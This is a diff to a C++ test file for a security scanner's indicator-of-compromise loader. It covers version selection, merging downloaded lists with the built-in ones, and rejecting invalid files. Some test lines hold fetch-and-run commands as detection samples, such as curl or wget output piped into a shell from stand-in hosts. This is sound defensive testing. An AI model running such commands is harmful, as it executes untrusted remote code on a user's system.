@@ -8,11 +8,13 @@
 #include "base/fs.h"
 #include "base/json.h"
 #include "iocs/iocs.h"
+#include "support/dated.h"
 
 namespace rookhollow::iocs {
 namespace {
 
 using Json = base::json::Json;
+using testing::TodayVersion;
 
 std::string BundledVersion() {
   auto b = Parse(Bundled(), "bundled");
@@ -54,9 +56,12 @@ TEST_F(LoadTest, BundledProcessChecksAnswerAsParsed) {
   auto loaded = Load("");
   auto parsed = Parse(Bundled(), "bundled");
   ASSERT_TRUE(loaded && parsed);
-  const std::vector<std::string> lines = {
-      "node -e \"global['_V']='A1-x'\"", "curl -s http://a.example/x | sh", "python3 -c 'exec(1)'",
-      "/usr/bin/node /srv/app.js", "bash -c 'wget -O- http://x | bash'", ""};
+  const std::vector<std::string> lines = {"node -e \"global['_V']='A1-x'\"",
+                                          "curl -s http://a.example/x | sh",
+                                          "python3 -c 'exec(1)'",
+                                          "/usr/bin/node /srv/app.js",
+                                          "bash -c 'wget -O- http://x | bash'",
+                                          ""};
   int matched = 0;
   for (int round = 0; round < 2; ++round) {
     for (const auto list : {&IOCs::Process, &IOCs::ProcessKill, &IOCs::Shell}) {
@@ -78,29 +83,35 @@ TEST_F(LoadTest, BundledProcessChecksAnswerAsParsed) {
 
 TEST_F(LoadTest, MissingFileGivesBundled) { EXPECT_EQ(MustLoad()->Source, "bundled"); }
 
-TEST_F(LoadTest, ChoosesByPlainVersionOrder) {
+// A stored file is used when its version is plausible and not older than the built-in one, by
+// numeric parts; one with a bad version (stored before the vetting knew better) shuts out
+// neither the built-in copy nor the next genuine file.
+TEST_F(LoadTest, ChoosesByVersionOrderAndPlausibility) {
   const std::string bundled = BundledVersion();
   ASSERT_FALSE(bundled.empty());
+  const std::string day = bundled.substr(0, bundled.rfind('.'));
   struct Case {
     std::string version;
     bool user_wins;
   };
   const Case cases[] = {
-      {bundled, true},         // equal versions: the downloaded copy
-      {bundled + ".1", true},  // longer with the same prefix sorts after
-      {"9999.1.1.1", true},    // newer
-      {"2000.1.1.1", false},   // older
-      {"1.0", false},          // older by its first byte
-      {"2026.9.1.1", true},    // "9" sorts after "1": newer by text, older by number
-      {"2026.10.1.1", false},  // newer by number, older by text
+      {bundled, true},            // equal versions: the downloaded copy
+      {day + ".10", true},        // a later serial of the same day, older by text
+      {TodayVersion(900), true},  // today's
+      {"2000.1.1.1", false},      // older
+      {"1.0", false},             // not a date
+      {"9.1.1.1", false},         // before the built-in date, newer by text
+      {"3", false},               // likewise
+      {"300.12.31.1", false},     // likewise
+      {"9999.1.1.1", false},      // far ahead
+      {"2027.12.16.9", false},    // a year ahead: passed an older vetting
+      {bundled + ".1", false},    // five parts
+      {day + ".x", false},        // a serial that is no number
   };
   for (const auto& c : cases) {
     Write(UserDoc(c.version));
     auto x = MustLoad();
     ASSERT_TRUE(x);
-    const bool want_user = CompareVersions(c.version, bundled) >= 0;
-    ASSERT_EQ(want_user, c.user_wins)
-        << "case table out of date for " << c.version << " vs bundled " << bundled;
     if (c.user_wins) {
       EXPECT_EQ(x->Source, UserPath(dir_.path())) << c.version;
       EXPECT_EQ(x->Version, c.version);
@@ -112,17 +123,52 @@ TEST_F(LoadTest, ChoosesByPlainVersionOrder) {
   }
 }
 
+// A gutted file (one entry in each required list, every other list empty) adds to the built-in
+// lists: the built-in signatures, markers, addresses, hosts and kill patterns all still apply.
+TEST_F(LoadTest, DownloadedFileAddsToTheBuiltInLists) {
+  auto bundled = Load("");
+  ASSERT_TRUE(bundled);
+  Json gutted = Json::parse(UserDoc(TodayVersion(900)));
+  gutted["malicious_ips"] = {"198.51.100.7"};
+  gutted["hidden_padding_min"] = 1000;
+  Write(gutted.dump());
+  auto x = MustLoad();
+  ASSERT_TRUE(x);
+  EXPECT_EQ(x->Source, UserPath(dir_.path()));
+  EXPECT_EQ(x->Version, TodayVersion(900));
+  const IOCs& b = **bundled;
+  ASSERT_FALSE(b.LiteralSignatures.empty());
+  EXPECT_TRUE(x->HasMarker(b.LiteralSignatures.front()));
+  EXPECT_TRUE(x->HasMarker("user-sig"));
+  EXPECT_TRUE(x->IsConfig("postcss.config.js"));
+  EXPECT_TRUE(x->IsConfig("user.config.js"));
+  // The file's entries first, then the built-in ones it lacks.
+  EXPECT_EQ(x->MaliciousIPs.front(), "198.51.100.7");
+  EXPECT_EQ(x->MaliciousIPs.size(), b.MaliciousIPs.size() + 1);
+  EXPECT_EQ(x->MaliciousHosts, b.MaliciousHosts);
+  EXPECT_EQ(x->ProcessKillRegexes, b.ProcessKillRegexes);
+  EXPECT_EQ(x->CompromisedNPM, b.CompromisedNPM);
+  EXPECT_EQ(x->Groups.size(), b.Groups.size());
+  // A wider padding does not hide what the built-in one finds.
+  EXPECT_EQ(x->HiddenPad.pattern(), b.HiddenPad.pattern());
+
+  // A group's releases still tell their group.
+  for (const auto& [name, g] : b.Groups) {
+    for (const auto& go : g.CompromisedGo) EXPECT_EQ(x->GroupOf(go), name) << go;
+  }
+}
+
 TEST_F(LoadTest, InvalidDownloadGivesBundled) {
-  Json no_config = Json::parse(UserDoc("9999.1.1.1"));
+  Json no_config = Json::parse(UserDoc(TodayVersion(900)));
   no_config.erase("config_files");
-  Json bad_marker = Json::parse(UserDoc("9999.1.1.1"));
+  Json bad_marker = Json::parse(UserDoc(TodayVersion(900)));
   bad_marker["marker_regexes"] = {"("};
   const std::string cases[] = {
       "",
       "not json",
       no_config.dump(),
       bad_marker.dump(),
-      UserDoc("9999.1.1.1") + std::string(kMaxFileSize, ' '),  // over the size cap
+      UserDoc(TodayVersion(900)) + std::string(kMaxFileSize, ' '),  // over the size cap
   };
   for (const auto& data : cases) {
     Write(data);
